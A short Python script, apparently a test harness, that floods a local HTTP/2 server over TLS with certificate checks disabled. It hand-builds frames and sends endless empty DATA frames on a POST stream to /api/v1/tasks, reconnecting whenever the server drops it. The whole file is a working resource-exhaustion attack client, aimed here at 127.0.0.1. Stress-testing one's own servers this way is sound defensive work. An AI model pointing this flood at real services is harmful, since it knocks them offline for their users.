#!/usr/bin/env python3
"""One client of an HTTP/2 flood: opens a TLS connection to 127.0.0.1:PORT,
starts a POST stream and sends empty DATA frames on it without end, opening
a new connection whenever the server ends one, for SECONDS. Prints the
connections it opened.
usage: h2flood.py PORT AUTHORITY SECONDS"""
import socket
import ssl
import sys
import time

port, authority, seconds = int(sys.argv[1]), sys.argv[2].encode(), float(sys.argv[3])


def frame(kind, flags, stream, payload=b""):
    return len(payload).to_bytes(3, "big") + bytes([kind, flags]) + stream.to_bytes(4, "big") + payload


def literal(name, value):  # a header field literal without indexing, no Huffman coding
    return b"\x00" + bytes([len(name)]) + name + bytes([len(value)]) + value


headers = (literal(b":method", b"POST") + literal(b":scheme", b"https") + literal(b":path", b"/api/v1/tasks") +
           literal(b":authority", authority))
opening = b"PRI * HTTP/2.0\r\n\r\nSM\r\n\r\n" + frame(4, 0, 0) + frame(1, 4, 1, headers)  # SETTINGS; HEADERS
empty = frame(0, 0, 1) * 1000  # empty DATA frames without END_STREAM

ctx = ssl.create_default_context()
ctx.check_hostname = False
ctx.verify_mode = ssl.CERT_NONE
ctx.set_alpn_protocols(["h2"])
end = time.monotonic() + seconds
opened = 0
while time.monotonic() < end:
    try:
        with ctx.wrap_socket(socket.create_connection(("127.0.0.1", port)), server_hostname="localhost") as s:
            opened += 1
            s.sendall(opening)
            while time.monotonic() < end:
                s.sendall(empty)
    except OSError:
        pass
print(opened)
